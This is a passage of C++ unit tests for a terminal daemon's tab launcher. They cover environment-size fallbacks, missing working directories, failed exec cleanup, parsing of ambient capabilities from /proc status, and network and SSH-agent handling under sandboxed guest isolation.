  EXPECT_NE(out.find("FROM_PREFS=p\r\n"), std::string::npos) << out;
  EXPECT_NE(out.find("PATH="), std::string::npos) << out;
  EXPECT_FALSE(cmdline_.empty());
  EXPECT_EQ(cmdline_.find("tok-secret"), std::string::npos);
  // Exactly "/bin/sh" and its NUL terminator: the shell gets no arguments at all.
  EXPECT_EQ(cmdline_, std::string("/bin/sh") + '\0');
}

// A user variable the kernel refuses (over 128 KiB as NAME=VALUE) never keeps
// the tab from starting: the program starts without the user variables, the
// daemon's own ones stay, and the warning names the variables dropped.
TEST_F(RealSpawn, EnvironmentTooLargeStartsWithoutTheUserVariables) {
  std::vector<std::string> warnings;
  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
  qh::SpawnContext ctx;
  ctx.isolation = &iso;
  ctx.log = [&](qh::LogLevel l, std::string_view, const std::string& m) {
    if (l == qh::LogLevel::Warn) warnings.push_back(m);
  };
  ctx.shell_exists = [](const std::string&) { return false; };
  // The stage is loaded with the program's environment: it is refused for
  // its size, and the tab started again without the user variables.
  ctx.reaper_program = QV_REAPER_PATH;
  qh::TabSpawnInputs in;
  in.state.id = "tab-81";
  in.state.name = "Big";
  in.state.cwd = dir_.string();
  // The user's _TAB_ID is expected to give way to the daemon's value, and the warning lists only
  // BIG and SMALL as dropped.
  in.state.tab_env = {{"BIG", std::string(200000, 'x')}, {"SMALL", "s"}, {"_TAB_ID", "mine"}};
  in.env = qh::tab_base_env(in.state.id, "http://127.0.0.1:7890", "tok", in.state.tab_env);
  // ${#BIG} prints the length, so B=0 shows BIG is absent, and S=none shows SMALL was dropped
  // along with it.
  const std::string out = run(in, ctx, "echo ID=$_TAB_ID S=${SMALL:-none} B=${#BIG} T=$TERM");
  EXPECT_NE(out.find("ID=tab-81 S=none B=0 T=xterm-256color\r\n"), std::string::npos) << out;
  ASSERT_EQ(warnings.size(), 1u);
  EXPECT_EQ(warnings[0], "headless: tab 'Big' could not start with its environment (/bin/sh: Argument list too long); "
                         "starting it without the user variables BIG, SMALL");
}

// A working directory that no longer exists does not stop the tab; the shell starts in the test
// process's current directory.
TEST_F(RealSpawn, MissingWorkingDirectoryStartsInDaemonDirectory) {
  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
  qh::SpawnContext ctx;
  ctx.isolation = &iso;
  ctx.shell_exists = [](const std::string&) { return false; };
  qh::TabSpawnInputs in;
  in.state.id = "tab-79";
  in.state.name = "Gone";
  in.state.cwd = (dir_ / "no-such-dir").string();
  const std::string out = run(in, ctx, "pwd");
  EXPECT_NE(out.find(fs::current_path().string() + "\r\n"), std::string::npos) << out;
}

TEST_F(RealSpawn, ProgramStartFailureLogsOnceAndLeavesNoChild) {
  std::vector<std::string> warnings;
  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
  qh::SpawnContext ctx;
  ctx.isolation = &iso;
  ctx.log = [&](qh::LogLevel l, std::string_view, const std::string& m) {
    if (l == qh::LogLevel::Warn) warnings.push_back(m);
  };
  ctx.shell_exists = [](const std::string&) { return true; };
  // Uses the real spawn with a path that does not exist, so the failure comes from an actual exec
  // attempt.
  ctx.spawner = [](const ql::SpawnRequest& r) {
    ql::SpawnRequest broken = r;
    broken.program = "/nonexistent/bash";
    return ql::spawn_process(broken);
  };
  qh::TabSpawnInputs in;
  in.state.id = "tab-80";
  in.state.name = "Broken";
  EXPECT_FALSE(qh::launch_tab_program(in, ctx).has_value());
  ASSERT_EQ(warnings.size(), 1u);
  EXPECT_EQ(warnings[0], "headless: pty spawn failed for 'Broken': /nonexistent/bash: No such file or directory");
  // Cleared first so a stale errno cannot satisfy the check below.
  errno = 0;
  // waitpid(-1, WNOHANG) fails with ECHILD only when this process has no children, so the failed
  // start left no child behind, not even a zombie.
  EXPECT_EQ(::waitpid(-1, nullptr, WNOHANG), -1);
  EXPECT_EQ(errno, ECHILD);
}

}  // namespace

// Checks the parser of /proc status text: a CapAmb line with a non-zero hex value means ambient
// caps. A "+" sign and trailing space are accepted, a "0x" prefix is not, a bad line lets a later
// one answer, leading zeros do not count toward 64 bits but a seventeenth significant digit fails,
// and an indented key is not matched.
TEST(AmbientCaps, StatusTexts) {
  const struct {
    const char* text;
    bool want;
  } cases[] = {
      {"Name:\tx\nCapInh:\t0000000000000000\nCapAmb:\t0000000000000000\n", false},
      {"CapAmb:\t0000000000001000\n", true},
      {"CapAmb:\t+1000 \n", true},
      {"CapAmb:\t0x1000\n", false},
      {"CapAmb:\tzz\nCapAmb:\t00000000000000000001\n", true},  // a later line can still answer
      {"CapAmb:\t10000000000000000\n", false},                  // beyond 64 bits
      {"CapAmb:\n", false},
      {"  CapAmb:\t1\n", false},
      {"CapEff:\t000001fffeffffff\n", false},
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(qh::ambient_caps_in_status(c.text), c.want) << c.text;
  // An unreadable status file reads as no ambient capabilities.
  EXPECT_FALSE(qh::has_ambient_caps("/nonexistent/status"));
}

// A read-only copy's tabs, spawned through its guest isolation: the daemon
// beside it owns every table, leaf and agent socket named by these ids.
TEST(GuestSpawn, CutTabsTakeTheirOwnNetworkAllowlistsAreWarnedAndNoAgentStarts) {
  // A read-only copy's guest isolation loads no table, joins no leaf and starts no agent. A cut
  // tab runs under the host's bwrap with --unshare-net, or is refused when there is none; an
  // allowlist is warned as unenforced, and an agent request is warned and left out of the
  // environment.
  const std::string id = "0b6d3c1e-1111-4222-8333-944455556666";
  // Looked up on the host, so the cut case checks whichever branch this machine supports.
  const std::optional<std::string> bwrap = ql::resolve_program("bwrap");
  struct Case {
    const char* what;
    bool cut;
    std::vector<std::string> cidrs;
    bool agent;
    std::vector<std::string> want_warnings;
  };
  const Case cases[] = {
      {"cut", true, {}, false, {}},
      {"allowlisted", false, {"10.0.0.0/8"}, false,
       {"net_nft: allowlist of tab " + id + " not enforced: no control group for the tab"}},
      {"metering only", false, {}, false, {}},
      {"SSH agent", false, {}, true,
       {"ssh_agent: a read-only copy starts no SSH agent; tab " + id + " runs without SSH_AUTH_SOCK"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Harness h;
    qh::SpawnContext ctx = h.context();
    // Logs through the harness, so its warnings are collected with the launcher's.
    qh::GuestIsolation guest(ctx.log);
    ctx.isolation = &guest;
    ctx.read_only_mode = true;
    auto in = h.inputs();
    in.state.net_disabled = c.cut;
    in.state.net_allow_cidrs = c.cidrs;
    if (c.agent) in.state.ssh_agent = quorvane::model::SshAgentConfig{};
    auto launched = qh::launch_tab_program(in, ctx);
    std::vector<std::string> warnings;
    for (const auto& l : h.logs) {
      if (l.level == qh::LogLevel::Warn) warnings.push_back(l.message);
    }
    if (c.cut && !bwrap) {
      // Refused with the reason, never started unconfined.
      EXPECT_FALSE(launched.has_value());
      EXPECT_FALSE(h.last_request.has_value());
      ASSERT_FALSE(warnings.empty());
      EXPECT_EQ(warnings.back(), "headless: pty spawn failed for 'Terminal 1': network cut not possible");
      continue;
    }
    ASSERT_TRUE(launched.has_value());
    ASSERT_TRUE(h.last_request.has_value());
    EXPECT_EQ(h.last_request->cgroup_procs_fd, -1) << "no program joins a leaf";
    EXPECT_EQ(warnings, c.want_warnings);
    if (c.cut) {
      ASSERT_FALSE(launched->line.args.empty());
      EXPECT_EQ(launched->line.program, *bwrap);
      EXPECT_NE(std::find(launched->line.args.begin(), launched->line.args.end(), "--unshare-net"),
                launched->line.args.end());
    }
    // No SSH_AUTH_SOCK is set in any case, whether or not an agent was configured.
    EXPECT_EQ(launched->env.count(std::string(qh::kEnvSshAuthSock)), 0u);
  }
}
